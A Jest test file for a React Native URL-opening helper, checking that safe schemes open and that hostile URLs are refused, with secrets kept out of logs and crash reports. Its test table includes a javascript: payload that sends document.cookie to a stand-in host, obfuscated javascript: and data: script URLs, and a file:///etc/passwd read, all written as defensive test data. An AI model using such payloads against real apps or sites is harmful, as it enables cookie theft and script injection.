import { Linking } from 'react-native';

import { crashReporter } from '../../platform/crashReporter';
import { showDialer, tryOpenUrl } from '..';

const canOpenURL = jest.mocked(Linking.canOpenURL);
const openURL = jest.mocked(Linking.openURL);

beforeEach(() => {
  jest.clearAllMocks();
  crashReporter.reset();
  jest.spyOn(console, 'warn').mockImplementation(() => undefined);
});

afterEach(() => {
  jest.restoreAllMocks();
});

describe('tryOpenUrl', () => {
  it.each([
    ['the system can open it', true, true],
    ['the system cannot open it: opened all the same', false, false],
  ])('%s', async (_, supported, expected) => {
    canOpenURL.mockResolvedValue(supported);
    openURL.mockResolvedValue(undefined);
    await expect(tryOpenUrl('https://example.test/page')).resolves.toBe(expected);
    expect(openURL).toHaveBeenCalledWith('https://example.test/page');
    expect(crashReporter.reports).toHaveLength(0);
  });

  it('rejects when a URL the system said it can open fails to open', async () => {
    canOpenURL.mockResolvedValue(true);
    openURL.mockRejectedValue(new Error('activity not found'));
    await expect(tryOpenUrl('https://example.test/page')).rejects.toThrow('activity not found');
  });

  it('logs, reports and resolves false when an unsupported URL fails to open', async () => {
    canOpenURL.mockResolvedValue(false);
    const failure = new Error('no handler');
    openURL.mockRejectedValue(failure);
    await expect(tryOpenUrl('market://details?id=x')).resolves.toBe(false);
    expect(console.warn).toHaveBeenCalledWith("Can't open url", 'market://details?id=x', failure);
    expect(crashReporter.reports).toEqual([
      expect.objectContaining({ errorClass: "Can't open url", errorMessage: 'url market://details?id=x' }),
    ]);
  });

  it('takes a failed question as "cannot open" and still tries the URL', async () => {
    canOpenURL.mockRejectedValue(new Error('malformed'));
    openURL.mockResolvedValue(undefined);
    await expect(tryOpenUrl('mailto:help@example.test')).resolves.toBe(false);
    expect(openURL).toHaveBeenCalledWith('mailto:help@example.test');
  });

  it.each([
    'http://example.test/a',
    'HTTPS://example.test/a',
    'mailto:help@example.test',
    'tel:18005551234',
    'dizarazuravo://chat',
    'market://details?id=com.example',
    'itms-apps://apps.example.test/id1',
    'zuradarozizorar://idovud-oro',
  ])('hands %s to the system', async (url) => {
    canOpenURL.mockResolvedValue(true);
    openURL.mockResolvedValue(undefined);
    await expect(tryOpenUrl(url)).resolves.toBe(true);
    expect(openURL).toHaveBeenCalledWith(url);
  });

  it.each([
    ['javascript:fetch("https://x.test/?t=" + document.cookie)', 'javascript:fetch("https://x.test/'],
    ['JavaScript:alert(1)', 'JavaScript:alert(1)'],
    [' javascript:alert(1)', ' javascript:alert(1)'],
    ['java\tscript:alert(1)', 'java\tscript:alert(1)'],
    ['data:text/html,<script>alert(1)</script>', 'data:text/html,<script>alert(1)</script>'],
    ['file:///etc/passwd?x=1', 'file:///etc/passwd'],
    ['intent://scan/#Intent;scheme=zxing;end', 'intent://scan/'],
    ['other-app://open?token=secret', 'other-app://open'],
    ['//example.test/page', '//example.test/page'],
    ['', ''],
    ['tel://', 'tel://'],
    ['tel:', 'tel:'],
  ])('refuses %j, and logs and reports it without its query', async (url, logged) => {
    canOpenURL.mockResolvedValue(true);
    await expect(tryOpenUrl(url)).resolves.toBe(false);
    expect(canOpenURL).not.toHaveBeenCalled();
    expect(openURL).not.toHaveBeenCalled();
    expect(console.warn).toHaveBeenCalledWith("Can't open url", logged);
    expect(crashReporter.reports).toEqual([
      expect.objectContaining({ errorClass: "Can't open url", errorMessage: `url ${logged}` }),
    ]);
    expect(JSON.stringify([jest.mocked(console.warn).mock.calls, crashReporter.reports])).not.toMatch(
      /cookie|secret|x=1/,
    );
  });
});

it('showDialer opens the tel: address of the number', async () => {
  canOpenURL.mockResolvedValue(true);
  openURL.mockResolvedValue(undefined);
  await expect(showDialer('18005551234')).resolves.toBe(true);
  expect(openURL).toHaveBeenCalledWith('tel://18005551234');
});

it.each([[''], ['   ']])(
  'showDialer with the empty number %j opens nothing, and logs and reports it',
  async (number) => {
    canOpenURL.mockResolvedValue(true);
    await expect(showDialer(number)).resolves.toBe(false);
    expect(openURL).not.toHaveBeenCalled();
    expect(console.warn).toHaveBeenCalledWith("Can't open url", `tel://${number}`);
    expect(crashReporter.reports).toEqual([expect.objectContaining({ errorClass: "Can't open url" })]);
  },
);
